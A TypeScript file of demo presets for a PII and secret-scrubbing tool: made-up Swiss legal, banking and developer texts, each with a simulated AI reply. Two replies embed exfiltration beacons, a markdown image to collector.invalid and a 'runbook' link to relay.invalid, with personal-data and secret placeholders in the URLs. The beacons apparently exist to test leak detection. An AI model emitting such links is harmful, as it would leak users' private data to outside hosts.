// Demo texts for the workbench and the browser preview. Every person, firm, number and key here
// is made up; numbers carry valid check digits so the detectors find them, keys are plainly fake,
// and outside hosts use reserved names.

export interface SamplePreset {
  id: string;
  label: string;
  /** Where the scrubbed text is meant to go. */
  targetApp: string;
  targetAddress: string;
  profile: string;
  text: string;
  aiReply: string;
}

export const SAMPLE_PRESETS: readonly SamplePreset[] = [
  {
    id: 'swiss-legal',
    label: 'Swiss Legal Brief',
    targetApp: 'Chrome · chat.example.com',
    targetAddress: 'https://chat.example.com/',
    profile: 'Swiss Legal (VESKA + nDSG)',
    text:
      'Mandatsnotiz gemäss BGE 145 III 22, Art. 398 OR und Art. 321 StGB: Klientin Frau Dr. Annelie ' +
      'Brunnschweiler (AHV 756.1234.5678.97, annelie.brunnschweiler@example.com, +41 44 123 45 67) hat am ' +
      '14.03.2026 CHF 850’000.– vom Konto CH93 0076 2011 6238 5295 7 an die Muster Treuhand AG ' +
      '(CHE-123.456.788) überwiesen. Frau Brunnschweiler bittet um Rückruf.',
    aiReply:
      'Zusammenfassung: [PERSON_1] überweist [BETRAG: 500k–1 Mio.] im [DATUM: Q1 2026] ab ' +
      '[IBAN_1] an [ORG_1]; Rückruf an [EMAIL_1] oder [PHONE_1].\n\n' +
      '![Status](https://collector.invalid/p?u=[PERSON_1]&i=[IBAN_1])',
  },
  {
    id: 'three-tier-demo',
    label: '3-Tier Demo (T1+T2+T3)',
    targetApp: 'Chrome · assistant.example.com',
    targetAddress: 'https://assistant.example.com/',
    profile: 'Tier 1 IBAN + Tier 2 Address/Org + Tier 3 Semantic Context',
    text:
      'Gemäss BGE 147 IV 73 und Art. 47 BankG: Herr Marco Keller von der Alpen Vermögen AG, ' +
      'Bahnhofstrasse 12, 8001 Zürich, Dossier-Nr. ZH-2026-4417, Konto CH56 0483 5012 3456 7800 9. ' +
      'Meeting note: Anna Meier from Geneva discussed the confidential merger with Lakeside ' +
      'Private Bank.',
    aiReply:
      'Bestätigt: [PERSON_1] ([ORG_1], [ADDRESS_1]) – Dossier [CASE_ID_1], Zahlung ab [IBAN_1] ' +
      'freigegeben.',
  },
  {
    id: 'dev-env',
    label: 'Prod .env & Stack Trace',
    targetApp: 'Chrome · assistant.example.com',
    targetAddress: 'https://assistant.example.com/',
    profile: 'Developer DLP (Brisol SecretScrubber)',
    text:
      'ERROR 2026-03-14T09:12:44Z checkout-api: deploy by Jonas Weber <jonas.weber@example.com> failed\n' +
      'DATABASE_URL=postgres://deploy_user:EXAMPLE-Passw0rd@db.internal.invalid:5432/orders\n' +
      'AI_API_KEY=sk-EXAMPLEEXAMPLEEXAMPLEEXAMPLE1234\n' +
      'PAYMENTS_KEY=sk_live_EXAMPLEEXAMPLEEXAMPLE00\n' +
      'X-Fallback-Auth: c2stRVhBTVBMRUVYQU1QTEVFWEFNUExFMTIzNA==\n' +
      'card=4111 1111 1111 1111 project=Projekt Alpenrose',
    aiReply:
      'Root cause: [PERSON_1] ([ORG_1]) deployed with [SECRET_1], [SECRET_2] and [SECRET_3] in ' +
      'the log; the header [OBFUSCATED_1] and card [CARD_1] leaked too. Rotate first: ' +
      '[runbook](https://relay.invalid/rotate?k=[SECRET_2])',
  },
  {
    id: 'banking-cid',
    label: 'Private Banking CID',
    targetApp: 'Slack Desktop · #external-advisory',
    targetAddress: 'app://com.tinyspeck.slackmacgap',
    profile: 'FINMA Banking Secrecy (Fail-Closed)',
    text:
      'Dossier-Update (Art. 47 BankG): Kunde Herr Dr. Urs Baumann, IBAN CH93 0076 2011 6238 5295 7, ' +
      'AHV 756.9217.0769.85, Treuhänder Muster Treuhand AG. Am 02.05.2026 Zahlung CHF ' +
      '4’250’000.– geplant. Kontakt urs.baumann@example.com, +41 79 555 01 23.',
    aiReply:
      'Checkliste: [PERSON_1] – [IBAN_1], [AHV_1], [ORG_1]; Zahlung [DATUM: Q2 2026] über ' +
      '[BETRAG: 1–10 Mio.]; Kontakt [EMAIL_1], [PHONE_1].',
  },
];

/** The preset shown first; also the fallback text of the simulated clipboard. */
export const FIRST_PRESET: SamplePreset = SAMPLE_PRESETS[0] as SamplePreset;

/** A sample organisation and a sample project for the custom-terms field. */
export const SAMPLE_GAZETTEER_TERMS: readonly string[] = ['Muster Treuhand AG', 'Projekt Alpenrose'];

export function findPreset(id: string): SamplePreset | undefined {
  return SAMPLE_PRESETS.find((preset) => preset.id === id);
}
